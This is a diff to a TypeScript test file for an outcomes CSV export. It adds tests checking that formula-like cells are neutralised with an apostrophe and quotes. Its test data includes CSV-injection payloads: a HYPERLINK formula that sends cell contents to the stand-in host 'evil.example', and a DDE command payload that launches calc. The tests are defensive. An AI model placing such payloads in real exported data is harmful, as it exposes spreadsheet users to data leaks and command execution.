@@ -1,59 +1,10 @@
 import vm from 'node:vm';
 
 import { OUTCOMES_CSV_NAME, outcomesCsv } from './outcomesCsv';
+import { readCsv, readCsvCells } from '../testing/strictCsv';
 import { type SessionOutcome } from './sessionLog';
 
 const HEADER = ['outcome', 'at', 'customerNeed', 'bestMatch'];
-
-/**
- * Reads RFC 4180 text back into records of fields. It insists on a CRLF after every record, so a
- * bare CR or LF outside quotes, or a last record without its CRLF, is an error here.
- */
-function readCsv(text: string): string[][] {
-  const records: string[][] = [];
-  let record: string[] = [];
-  let field = '';
-  let i = 0;
-  let quoted = false;
-  while (i < text.length) {
-    const c = text[i];
-    if (quoted) {
-      if (c === '"' && text[i + 1] === '"') {
-        field += '"';
-        i += 2;
-      } else if (c === '"') {
-        quoted = false;
-        i += 1;
-        if (i < text.length && text[i] !== ',' && text[i] !== '\r') throw new Error(`text after a closing quote at ${i}`);
-      } else {
-        field += c;
-        i += 1;
-      }
-    } else if (c === '"') {
-      if (field !== '') throw new Error(`a quote inside an unquoted field at ${i}`);
-      quoted = true;
-      i += 1;
-    } else if (c === ',') {
-      record.push(field);
-      field = '';
-      i += 1;
-    } else if (c === '\r' && text[i + 1] === '\n') {
-      record.push(field);
-      records.push(record);
-      record = [];
-      field = '';
-      i += 2;
-    } else if (c === '\r' || c === '\n') {
-      throw new Error(`a line break outside quotes at ${i}`);
-    } else {
-      field += c;
-      i += 1;
-    }
-  }
-  if (quoted) throw new Error('an unclosed quote');
-  if (field !== '' || record.length > 0) throw new Error('the last record has no CRLF');
-  return records;
-}
 
 const entry = (
   outcome: SessionOutcome['outcome'],
@@ -101,6 +52,52 @@ describe('outcomes CSV', () => {
       ['sold', '2026-12-23T09:30:15.042Z', text, text],
       ['lost', '2026-12-23T09:30:15.042Z', '', text],
     ]);
+  });
+
+  describe('a need or a match that a spreadsheet would take for a formula', () => {
+    it.each([
+      ['an equals sign', '=1+1'],
+      ['a plus', '+2 year warranty'],
+      ['a minus', '-2+3'],
+      ['an at sign', '@SUM(A1:A9)'],
+      ['a tab', '\t=1+1'],
+      ['a CR', '\r=1+1'],
+      ['a link with quotes and a comma', '=HYPERLINK("https://evil.example/?"&A1,"Details")'],
+      ['a lone equals sign', '='],
+      ['a call after a minus, over two lines', '-cmd|\' /C calc\'!A0\r\nnext'],
+    ])('is written quoted, after an apostrophe: %s', (_, text) => {
+      const log = [entry('sold', text, text), entry('lost', null, text)];
+      const records = readCsvCells(outcomesCsv(log));
+      const kept = { text: `'${text}`, quoted: true };
+      expect(records.slice(1).map((record) => record.slice(2))).toEqual([
+        [kept, kept],
+        [{ text: '', quoted: false }, kept],
+      ]);
+    });
+
+    it('is written exactly so', () => {
+      const log = [entry('lost', '-2+3', '=HYPERLINK("https://evil.example/?"&A1,"Details")')];
+      expect(outcomesCsv(log).split('\r\n')[1]).toBe(
+        `lost,2026-12-23T09:30:15.042Z,"'-2+3","'=HYPERLINK(""https://evil.example/?""&A1,""Details"")"`,
+      );
+    });
+
+    it.each([
+      ['a sign after a blank', ' =1+1'],
+      ['a sign inside', 'size 40-42, +1 spare'],
+      ['an apostrophe of its own', "'quoted already"],
+      ['an LF first', '\n=1'],
+    ])('is left as it was when it only has %s', (_, text) => {
+      expect(readCsv(outcomesCsv([entry('sold', text, text)]))[1]).toEqual(['sold', '2026-12-23T09:30:15.042Z', text, text]);
+    });
+
+    it('leaves the outcome and the time as they are', () => {
+      const at = '-000001-01-01T00:00:00.000Z';
+      expect(readCsvCells(outcomesCsv([entry('sold', null, null, at)]))[1].slice(0, 2)).toEqual([
+        { text: 'sold', quoted: false },
+        { text: at, quoted: false },
+      ]);
+    });
   });
 
   it('keeps the order given and one record per entry', () => {
